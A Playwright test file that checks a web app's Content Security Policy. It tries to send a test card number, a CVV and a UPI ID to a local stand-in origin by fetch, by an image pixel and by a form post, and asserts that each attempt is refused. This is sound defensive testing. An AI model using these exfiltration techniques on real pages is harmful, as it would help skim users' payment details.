import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, gotoApp, test } from './fixtures';

// Another origin that would gladly take whatever the page sends: it counts every request.
let elsewhere: Server;
let elsewhereUrl: string;
const arrived: string[] = [];

test.beforeAll(async () => {
  elsewhere = createServer((req, res) => {
    arrived.push(`${req.method} ${req.url}`);
    res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'text/plain' });
    res.end('ok');
  });
  await new Promise<void>((resolve) => elsewhere.listen(0, '127.0.0.1', resolve));
  // "localhost" is another origin than the app's 127.0.0.1, on the same machine.
  elsewhereUrl = `http://localhost:${(elsewhere.address() as AddressInfo).port}`;
});
test.afterAll(() => new Promise<void>((resolve) => elsewhere.close(() => resolve())));

test.describe('sending to another origin', () => {
  test.use({
    // One pattern: the browser's words for each refusal, and fetch's own on top of its refusal.
    expectedConsoleErrors: [
      /^((Connecting to|Loading the image|Sending form data to) 'http:\/\/localhost:\d+\/[^']*' violates the following Content Security Policy directive|Fetch API cannot load http:\/\/localhost:\d+\/card\. Refused to connect because it violates the document's Content Security Policy\.)/,
    ],
    expectedPolicyViolations: [/^(connect-src|img-src|form-action) http:\/\/localhost:/],
  });

  test('is refused by the policy, by fetch, by an image and by a form', async ({ page }) => {
    await gotoApp(page);
    const refused = await page.evaluate(async (target) => {
      const violations: string[] = [];
      document.addEventListener('securitypolicyviolation', (event) => violations.push(event.effectiveDirective));
      const results: Record<string, string> = {};

      results.fetch = await fetch(`${target}/card`, { method: 'POST', body: '4111111111111111' }).then(
        () => 'sent',
        (error: Error) => error.name,
      );
      results.image = await new Promise<string>((resolve) => {
        const image = new Image();
        image.onload = () => resolve('sent');
        image.onerror = () => resolve('error');
        image.src = `${target}/pixel?cvv=123`;
      });

      const form = document.createElement('form');
      form.method = 'post';
      form.action = `${target}/upi`;
      const field = document.createElement('input');
      field.name = 'upi';
      field.value = 'someone@bank';
      form.append(field);
      document.body.append(form);
      form.submit();
      form.remove();

      // Each refusal is reported as it happens, once by the page's own policy and once by the
      // server's header; the form's arrives after the submission was stopped.
      const directives = () => [...new Set(violations)].sort();
      for (let i = 0; i < 50 && directives().length < 3; i += 1) await new Promise((resolve) => setTimeout(resolve, 20));
      return { results, violations: directives() };
    }, elsewhereUrl);

    expect(refused.results).toEqual({ fetch: 'TypeError', image: 'error' });
    expect(refused.violations).toEqual(['connect-src', 'form-action', 'img-src']);
    // The page is still the app's, and nothing reached the other origin.
    expect(new URL(page.url()).host).toBe(new URL(test.info().project.use.baseURL!).host);
    await page.waitForTimeout(300);
    expect(arrived).toEqual([]);
  });
});

test('the page states the policy itself, as the server does, with framing refused by the header', async ({ page }) => {
  const response = await page.goto('/');
  const header = response!.headers()['content-security-policy'];
  const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(header).toBe(`${meta}; frame-ancestors 'none'`);
  expect(meta).toContain("script-src 'self' 'wasm-unsafe-eval'");
});

